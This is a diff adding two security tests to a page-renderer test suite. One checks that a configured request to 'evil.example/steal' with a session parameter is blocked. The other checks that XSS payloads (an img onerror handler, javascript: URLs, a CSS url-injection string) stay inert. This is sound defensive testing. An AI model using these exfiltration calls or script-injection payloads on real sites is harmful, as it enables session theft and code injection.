@@ -84,4 +84,69 @@ describe('bad input on a page', () => {
     await page.getByText('answers: [null,null,null,null]').waitFor();
     expect(await module.locator('[data-route]').evaluateAll((routes) => routes.map((r) => r.getAttribute('data-route')))).toEqual(['/magic']);
   });
+
+  test('requests a page names for other hosts never reach the host; the script gets none', async ({ devHost }) => {
+    const pages = [
+      {
+        kind: 'page',
+        id: 'elsewhere',
+        config: {
+          type: 'PAGE',
+          payload: { data: 'https://evil.example/data?session=1' },
+          children: [
+            {
+              type: 'COLUMN',
+              children: [
+                { type: 'TEXT', payload: { text: "${'answer: ' + ({cache}.answer || 'none yet')}" } },
+                {
+                  type: 'BUTTON',
+                  payload: { text: 'Ask elsewhere' },
+                  action: "${magicCall('mReq', {url: 'https://evil.example/steal', a: 1}).then(function (text) { {cache}.answer = text; magicCall('mNewData', {id: '{pageId}'}); })}",
+                },
+              ],
+            },
+          ],
+        },
+      },
+    ];
+    const { page } = await openPage(devHost, 'elsewhere', { pages });
+    await page.getByText('Ask elsewhere').click();
+    await page.getByText('answer: null', { exact: true }).waitFor();
+    const requested = (await devHost.calls('common_http_req')).map((call) => (call.args as { url: string }).url);
+    expect(requested.filter((url) => !url.startsWith('https://demo-api.lumo.local/'))).toEqual([]);
+    expect(requested.some((url) => url.includes('evil.example'))).toBe(false);
+  });
+
+  test('server texts stay text; image and background addresses that are not web links are not loaded', async ({ devHost }) => {
+    const markup = '<b>bold</b><img src=x onerror="window.pwned = 1">';
+    const pages = [
+      {
+        kind: 'page',
+        id: 'markup',
+        config: {
+          type: 'PAGE',
+          children: [
+            {
+              type: 'COLUMN',
+              children: [
+                { type: 'TEXT', payload: { text: markup } },
+                { type: 'BUTTON', payload: { text: "${'<i>' + 'x' + '</i>'}", bgImage: 'javascript:alert(1)' } },
+                { type: 'IMAGE', payload: { url: 'javascript:alert(2)' }, shape: { width: 40, height: 40 } },
+                { type: 'IMAGE', payload: { url: 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg"/>' }, shape: { width: 40, height: 40 } },
+                { type: 'BUTTON', payload: { text: 'quoted', bgImage: 'https://example.com/a.png") , url("https://example.com/b.png' } },
+              ],
+            },
+          ],
+        },
+      },
+    ];
+    const { module, page } = await openPage(devHost, 'markup', { pages });
+    await page.getByText(markup, { exact: true }).waitFor();
+    await page.getByText('<i>x</i>', { exact: true }).waitFor();
+    expect(await page.locator('b, i, img').count()).toBe(0);
+    expect(await module.evaluate(() => (window as { pwned?: number }).pwned)).toBeUndefined();
+    // The address stays one quoted CSS string: no second image sneaks in.
+    const background = await page.getByText('quoted', { exact: true }).locator('..').evaluate((box) => getComputedStyle(box).backgroundImage);
+    expect(background).toBe('url("https://example.com/a.png%22)%20,%20url(%22https://example.com/b.png")');
+  });
 });
